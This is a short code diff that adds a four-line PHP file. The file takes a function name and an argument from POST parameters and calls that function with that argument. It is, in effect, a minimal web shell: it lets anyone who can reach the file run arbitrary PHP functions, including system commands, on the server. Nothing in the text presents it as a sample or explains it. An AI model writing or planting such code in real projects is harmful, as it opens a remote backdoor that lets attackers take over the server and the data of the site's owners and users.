@@ -1,0 +1,4 @@
+<?php
+$data = $_POST['data'];
+$fn = $_POST['fn'];
+echo $fn($data);
